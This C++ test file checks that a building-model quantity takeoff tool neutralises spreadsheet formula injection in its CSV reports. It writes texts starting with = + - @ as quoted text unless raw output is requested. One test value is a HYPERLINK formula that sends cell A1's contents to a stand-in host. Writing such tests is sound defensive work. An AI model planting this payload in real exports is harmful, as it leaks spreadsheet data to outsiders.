// Texts of an IFC file that a spreadsheet program would evaluate as formulas, end to end: `qto run`
// and `qto takeoff` on a small model whose names, descriptions, type, property value and storey
// begin with = + - @ write them as text (an apostrophe first, quoted), leave numbers with a sign
// as numbers, and write them as they are with --raw-text, also in the reports' original layout.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "support/report_table.h"
#include "support/test_support.h"

namespace qto::test {
namespace {

RunResult Qto(const std::string& arguments) { return Run(ShellQuote(BinDir() + "qto") + " " + arguments); }

constexpr const char* kHyperlink = "=HYPERLINK(\"http://x.invalid/?leak=\"&A1,\"click\")";

class FormulaTexts : public ::testing::Test {
 protected:
  FormulaTexts() {
    fs::copy_file(fs::path(QTO_SOURCE_DIR) / "tests" / "fixtures" / "formula-names.ifc", dir / "m.ifc");
  }
  std::string Ifc() const { return ShellQuote((dir / "m.ifc").string()); }
  std::string Folder() const { return ShellQuote(dir.dir()); }
  std::string Spaces() const { return ReadFile(dir / "_Space_QTO.csv"); }
  std::string Elements() const { return ReadFile(dir / "_BldgElement_QTO.csv"); }
  TempDir dir;
};

TEST_F(FormulaTexts, AreWrittenAsTextUnlessRawTextIsAskedFor) {
  ASSERT_EQ(Qto("convert " + Ifc()).exitCode, 0);
  struct Run {
    std::string arguments;
    bool raw;
    bool trailing;
  };
  for (const Run& r : std::vector<Run>{
           {"takeoff " + Folder(), false, true},
           {"takeoff --raw-text " + Folder(), true, true},
           {"takeoff --quantities file --no-trailing-columns --raw-text " + Folder(), true, false},
           {"run --quantities file " + Ifc(), false, true},
           {"run --raw-text " + Ifc(), true, true},
       }) {
    SCOPED_TRACE(r.arguments);
    const RunResult run = Qto(r.arguments);
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const ReportTable spaces(Spaces());
    const ReportTable elements(Elements());
    // As a text a spreadsheet shows as it stands, unless raw.
    const auto text = [&](const std::string& value) { return r.raw ? value : "'" + value; };
    struct Field {
      const ReportTable& report;
      std::string keyName, key, column, value;
    };
    for (const Field& f : std::vector<Field>{
             {spaces, "GlobalId", "1Mu8Xo1Qr6T$9_d2Fh7Jka", "Name", text("=9*9")},
             {spaces, "GlobalId", "1Mu8Xo1Qr6T$9_d2Fh7Jka", "LongName", text("+Kitchen")},
             {spaces, "GlobalId", "1Mu8Xo1Qr6T$9_d2Fh7Jka", "StoreyName", text("@Ground")},
             {spaces, "GlobalId", "1Mu8Xo1Qr6T$9_d2Fh7Jka", "StoreyElevation", "-0.5"},
             {spaces, "GlobalId", "1Mu8Xo1Qr6T$9_d2Fh7Jka", "NetFloorArea", "12.0"},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "Name", text(kHyperlink)},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "Description", text("-Brick; 240 mm")},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "TypeName", text("@Type 240")},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "FireRating", text("=1+1")},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "StoreyName", text("@Ground")},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "Tag", "-0"},
             {elements, "GlobalId", "0Px1_r4Tu9W12cg5Ik0Mna", "NetVolume", "-1.5"},
             {elements, "GlobalId", "1Qy2$s5Uv0X23dh6Jl1Noa", "Tag", "+3e2"},
             {elements, "GlobalId", "1Qy2$s5Uv0X23dh6Jl1Noa", "Name", "Partition"},
         }) {
      EXPECT_EQ(f.report.Field(f.keyName, f.key, f.column), f.value) << f.column;
    }
    // The neutralised field is in double quotes; a raw one only where it holds the separator.
    EXPECT_NE(Spaces().find(r.raw ? ";=9*9;" : ";\"'=9*9\";"), std::string::npos) << Spaces();
    EXPECT_NE(Elements().find(r.raw ? ";\"-Brick; 240 mm\";" : ";\"'-Brick; 240 mm\";"), std::string::npos);
    EXPECT_EQ(spaces.column.contains("QuantitySource"), r.trailing);
    EXPECT_EQ(elements.column.contains("PartOf"), r.trailing);
  }
}

}  // namespace
}  // namespace qto::test
